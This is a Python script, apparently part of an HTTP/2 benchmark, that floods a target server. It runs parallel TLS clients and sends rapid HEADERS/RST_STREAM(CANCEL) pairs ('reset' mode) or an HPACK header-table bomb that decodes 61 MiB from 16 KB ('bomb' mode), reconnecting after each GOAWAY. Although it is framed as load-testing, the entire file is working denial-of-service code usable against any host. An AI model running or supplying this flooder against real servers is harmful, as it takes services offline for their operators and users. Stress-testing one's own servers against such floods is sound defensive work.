#!/usr/bin/env python3
"""HTTP/2 floods for bench/h2_reset_bench.sh.

Each client opens a TLS connection (ALPN "h2"), then sends, as fast as the
connection takes them, pairs of HEADERS (a GET of the given path, END_STREAM)
and RST_STREAM(CANCEL) for the same new stream (MODE reset), or header
lists that name one 4 KB entry of the header table 16,000 times, 61 MiB
decoded from 16 KB sent (MODE bomb). When the server ends the connection
(GOAWAY or a close) the client connects again. At the end it prints one JSON
line per client: pairs (or lists) sent, connections made, GOAWAY codes seen.

Usage: h2_reset_flood.py HOST PORT PATH AUTHORIZATION SECONDS CLIENTS [MODE]
"""
import json
import multiprocessing
import select
import socket
import ssl
import struct
import sys
import time

PREFACE = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n"
HEADERS, RST_STREAM, SETTINGS, GOAWAY, CONTINUATION = 0x1, 0x3, 0x4, 0x7, 0x9
END_STREAM, END_HEADERS, ACK = 0x1, 0x4, 0x1
CANCEL = 0x8
PAIRS_PER_WRITE = 20
MAX_FRAME = 16384


def frame(kind, flags, stream, payload=b""):
    n = len(payload)
    return struct.pack(">BHBBI", n >> 16, n & 0xFFFF, kind, flags, stream) + payload


def hpack_int(value, prefix_bits, first):
    limit = (1 << prefix_bits) - 1
    if value < limit:
        return bytes([first | value])
    out = [first | limit]
    value -= limit
    while value >= 128:
        out.append((value & 0x7F) | 0x80)
        value >>= 7
    out.append(value)
    return bytes(out)


# One entry as large as the default header table holds (4096 bytes with its
# 32 of overhead), added to the table, then references to it: the first
# dynamic entry, index 62.
BOMB_ENTRY = (b"\x40" + hpack_int(6, 7, 0) + b"x-bomb" + hpack_int(4058, 7, 0) + b"b" * 4058)
BOMB_REFS = bytes([0x80 | 62]) * 16000


def literal(index, value):
    """Literal field without indexing, name from the static table."""
    v = value.encode()
    return hpack_int(index, 4, 0x00) + hpack_int(len(v), 7, 0x00) + v


def header_block(host, path, authorization):
    # :method GET (2), :scheme https (7) indexed; :authority (1), :path (4)
    # and authorization (23) as literals.
    block = b"\x82\x87" + literal(1, host) + literal(4, path)
    if authorization:
        block += literal(23, authorization)
    return block


def header_frames(stream, block):
    """HEADERS (END_STREAM) and as many CONTINUATION frames as `block` needs."""
    pieces = [block[i : i + MAX_FRAME] for i in range(0, len(block), MAX_FRAME)]
    out = []
    for i, piece in enumerate(pieces):
        last = END_HEADERS if i == len(pieces) - 1 else 0
        if i == 0:
            out.append(frame(HEADERS, END_STREAM | last, stream, piece))
        else:
            out.append(frame(CONTINUATION, last, stream, piece))
    return b"".join(out)


def client(args):
    host, port, path, authorization, seconds, mode = args
    ctx = ssl.SSLContext(ssl.PROTOCOL_TLS_CLIENT)
    ctx.check_hostname = False
    ctx.verify_mode = ssl.CERT_NONE
    ctx.set_alpn_protocols(["h2"])
    block = header_block(host, path, authorization)
    end = time.monotonic() + seconds
    pairs = connections = failures = 0
    goaways = {}
    while time.monotonic() < end:
        try:
            raw = socket.create_connection((host, port), timeout=5)
            sock = ctx.wrap_socket(raw)
        except OSError:
            failures += 1
            time.sleep(0.05)
            continue
        connections += 1
        buf = b""
        stream = 1
        try:
            sock.sendall(PREFACE + frame(SETTINGS, 0, 0))
            ended = False
            while not ended and time.monotonic() < end:
                out = []
                if mode == "bomb":
                    entry = BOMB_ENTRY if stream == 1 else b""
                    out.append(header_frames(stream, block + entry + BOMB_REFS))
                    stream += 2
                    pairs += 1
                else:
                    for _ in range(PAIRS_PER_WRITE):
                        out.append(frame(HEADERS, END_STREAM | END_HEADERS, stream, block))
                        out.append(frame(RST_STREAM, 0, stream, struct.pack(">I", CANCEL)))
                        stream += 2
                    pairs += PAIRS_PER_WRITE
                sock.sendall(b"".join(out))
                while sock.pending() or select.select([sock], [], [], 0)[0]:
                    data = sock.recv(65536)
                    if not data:
                        ended = True
                        break
                    buf += data
                    while len(buf) >= 9:
                        n = (buf[0] << 16) | (buf[1] << 8) | buf[2]
                        if len(buf) < 9 + n:
                            break
                        kind, flags = buf[3], buf[4]
                        payload = buf[9 : 9 + n]
                        buf = buf[9 + n :]
                        if kind == SETTINGS and not flags & ACK:
                            sock.sendall(frame(SETTINGS, ACK, 0))
                        elif kind == GOAWAY:
                            code = struct.unpack(">I", payload[4:8])[0]
                            goaways[code] = goaways.get(code, 0) + 1
                            ended = True
        except (OSError, ssl.SSLError):
            pass
        finally:
            try:
                sock.close()
            except OSError:
                pass
    return {"pairs": pairs, "connections": connections, "connect_failures": failures,
            "goaway_codes": goaways}


def main():
    host, port, path, authorization, seconds, clients = sys.argv[1:7]
    mode = sys.argv[7] if len(sys.argv) > 7 else "reset"
    job = (host, int(port), path, authorization, float(seconds), mode)
    with multiprocessing.Pool(int(clients)) as pool:
        for result in pool.map(client, [job] * int(clients)):
            print(json.dumps(result), flush=True)


if __name__ == "__main__":
    main()
